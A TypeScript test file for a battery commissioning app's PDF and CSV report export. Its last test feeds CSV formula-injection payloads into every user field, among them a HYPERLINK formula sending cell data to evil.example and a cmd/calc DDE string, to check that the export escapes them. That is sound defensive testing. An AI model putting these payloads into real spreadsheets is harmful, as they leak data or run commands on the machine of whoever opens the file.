import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createRequire } from 'node:module';
import { afterAll, describe, expect, it } from 'vitest';
import PDFDocument from 'pdfkit';
import { t, setActiveLanguage } from '../lang';
import { DEFAULT_THRESHOLDS, judgeBank, type BankSample } from './health';
import { reportCsv, reportRows, type ReportInputs } from './report';
import { renderReportPdf, type PdfLabels } from './reportPdf';

const require = createRequire(import.meta.url);
const FONT = readFileSync(require.resolve('@expo-google-fonts/noto-sans-sc/400Regular/NotoSansSC_400Regular.ttf'));
const dir = mkdtempSync(join(tmpdir(), 'report-'));
afterAll(() => rmSync(dir, { recursive: true, force: true }));

const bank: BankSample = {
  kind: 'low',
  units: [
    { id: '01', number: 1, kind: 'pack', answered: true, soc: 95, voltage: 53.2, current: 1, soh: null, version: '1.5', clientCode: 'abc', serial: '766883651001', cells: [3.32, 3.33], temperatures: [24, 26], alarms: [], time: Date.UTC(2026, 11, 24, 9, 0, 5) },
    { id: '02', number: 2, kind: 'pack', answered: false, soc: null, voltage: null, current: null, soh: null, version: null, clientCode: null, serial: null, cells: [], temperatures: [], alarms: [], time: Date.UTC(2026, 11, 24, 9, 0, 9) },
  ],
  system: { soc: 95, current: 1, soh: 97, voltage: 53.2 },
  startedAt: Date.UTC(2026, 11, 24, 9, 0, 0),
  endedAt: Date.UTC(2026, 11, 24, 9, 0, 10),
};

function inputs(lang: 'zh' | 'en'): ReportInputs {
  return {
    lang,
    installer: { name: '王工', account: 'installer@example.com' },
    site: lang === 'zh' ? '深圳一号站' : 'Site One',
    at: new Date(Date.UTC(2026, 11, 24, 9, 5, 0)),
    zone: 'Asia/Shanghai',
    appVersion: '1.2.7',
    gateway: { mac: 'a4c138000001', wifiName: 'SiteNet', inverter: { brand: 'Victron', link: 'CAN', rate: '500Kbps' } },
    bank,
    verdicts: judgeBank(bank, DEFAULT_THRESHOLDS),
    params: { digest: 'ab'.repeat(32), profileName: 'Standard 16S', diffs: [{ key: 6, name: 'C_S_V_H', unit: 'V', from: '3.6', to: '3.65', raw: 3650n }] },
  };
}

function labels(): PdfLabels {
  const s = (k: string) => t(`installer.section_${k}`);
  return {
    title: t('installer.reportTitle'),
    sections: { report: s('report'), gateway: s('gateway'), system: s('system'), unit: s('unit'), check: s('check'), params: s('params'), signature: s('signature') },
    threshold: t('installer.reportColThreshold'),
    verdict: t('installer.reportColVerdict'),
    time: t('installer.reportColTime'),
  };
}

describe.each(['en', 'zh-CN'] as const)('commissioning report in %s', (lang) => {
  it('the PDF renders with its text, Chinese glyphs included, and holds what the CSV holds', async () => {
    setActiveLanguage(lang);
    const rows = reportRows(inputs(lang === 'en' ? 'en' : 'zh'), t);
    const pdf = await renderReportPdf(PDFDocument as never, FONT, rows, labels(), { title: 'report', author: 'installer@example.com' });
    const file = join(dir, `report-${lang}.pdf`);
    writeFileSync(file, pdf);
    // The font is embedded as a subset: far smaller than the 10 MB font file.
    expect(pdf.length).toBeLessThan(400_000);
    const text = execFileSync('pdftotext', ['-layout', file, '-'], { encoding: 'utf8' });
    const flat = text.replace(/\s+/g, ' ');
    for (const r of rows) {
      if (r.value) expect(flat).toContain(r.value.replace(/\s+/g, ' ').slice(0, 20));
      expect(flat).toContain(r.item.replace(/\s+/g, ' ').slice(0, 12));
    }
    expect(flat).toContain(lang === 'en' ? 'Commissioning report' : '调试报告');
    expect(flat).toContain(lang === 'en' ? 'No answer' : '没有应答');
    if (lang === 'zh-CN') expect(flat).toContain('深圳一号站');
    // It renders to a page image (checked by eye during development: pdftoppm -png).
    execFileSync('pdftoppm', ['-r', '50', '-png', '-f', '1', '-l', '1', file, join(dir, `page-${lang}`)]);
  });

  it('the CSV: BOM, header in the language, one line per row, the WiFi password nowhere', () => {
    setActiveLanguage(lang);
    const inp = inputs(lang === 'en' ? 'en' : 'zh');
    const rows = reportRows(inp, t);
    const csv = reportCsv(rows, t);
    expect(csv.startsWith('\ufeff')).toBe(true);
    const lines = csv.slice(1).split('\r\n').filter(Boolean);
    expect(lines).toHaveLength(rows.length + 1);
    expect(lines[0]).toBe(lang === 'en' ? 'Section,Unit,Item,Value,Threshold,Verdict,Time' : '部分,单元,项目,数值,阈值,结论,时间');
    // Checks carry measured value, threshold, verdict and time.
    const spread = rows.find((r) => r.section === 'check' && r.unit && r.item.startsWith(t('installer.check_cellSpread')));
    expect(spread).toMatchObject({ item: `${t('installer.check_cellSpread')} (mV)`, value: '10', threshold: '30', verdict: t('installer.status_ok') });
    expect(spread?.time).toMatch(/^2026-12-2[34]T\d\d:\d\d:05[+-]\d\d:\d\d$/);
    expect(csv).not.toMatch(/password|密码/i);
  });
});

/** An RFC 4180 reader written apart from the app's writer: records of fields, quotes undone. */
function readCsv(text: string): string[][] {
  const records: string[][] = [];
  let field = '';
  let record: string[] = [];
  let quoted = false;
  const endField = () => {
    record.push(field);
    field = '';
  };
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"' && field === '') quoted = true;
    else if (c === ',') endField();
    else if (c === '\r' && text[i + 1] === '\n') {
      endField();
      records.push(record);
      record = [];
      i++;
    } else field += c;
  }
  if (field !== '' || record.length) {
    endField();
    records.push(record);
  }
  return records;
}

describe('the report CSV read back by another reader', () => {
  const hostile = ['=HYPERLINK("http://evil.example/?d="&A1,"open me")', '+cmd|" /C calc"!A0', '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1'];

  it.each(hostile)('holds no live formula for %j in every text the user or the unit gave', (evil) => {
    setActiveLanguage('en');
    const inp = inputs('en');
    const b = inp.bank!;
    const hostileBank: BankSample = {
      ...b,
      system: { ...b.system, current: -12.4 },
      units: [{ ...b.units[0], serial: evil, version: evil, clientCode: evil, alarms: [evil] }, b.units[1]],
    };
    const rows = reportRows(
      {
        ...inp,
        installer: { name: evil, account: evil },
        site: evil,
        gateway: { mac: '024741560001', wifiName: evil, inverter: { brand: evil, link: evil, rate: evil } },
        bank: hostileBank,
        verdicts: judgeBank(hostileBank, DEFAULT_THRESHOLDS),
        params: { digest: 'ab'.repeat(32), profileName: evil, diffs: [{ key: 6, name: evil, unit: 'V', from: '3.6', to: '3.65', raw: 3650n }] },
      },
      t,
    );
    const csv = reportCsv(rows, t);
    expect(csv.startsWith('\ufeff')).toBe(true);
    const records = readCsv(csv.slice(1));
    expect(records).toHaveLength(rows.length + 1);
    const fields = records.flat();
    const live = fields.filter((f) => /^[=+\-@\t\r]/.test(f) && !/^-?\d+(\.\d+)?$/.test(f));
    expect(live).toEqual([]);
    // The texts stay readable, behind the apostrophe that makes them plain text.
    expect(fields.filter((f) => f.startsWith("'" + evil.slice(0, 5))).length).toBeGreaterThanOrEqual(6);
    const byItem = (item: string) => records.find((r) => r[2] === item);
    // Units in the item, numbers alone in the cell; a negative number stays a number; the MAC as the screens show it.
    expect(byItem('SOC (%)')?.[3]).toBe('95');
    expect(byItem('Current (A)')?.[3]).toBe('-12.4');
    expect(byItem('MAC')?.[3]).toBe('02:47:41:56:00:01');
    expect(fields.filter((f) => /\d ?(%|V|mV|A|℃)$/.test(f))).toEqual([]);
  });
});
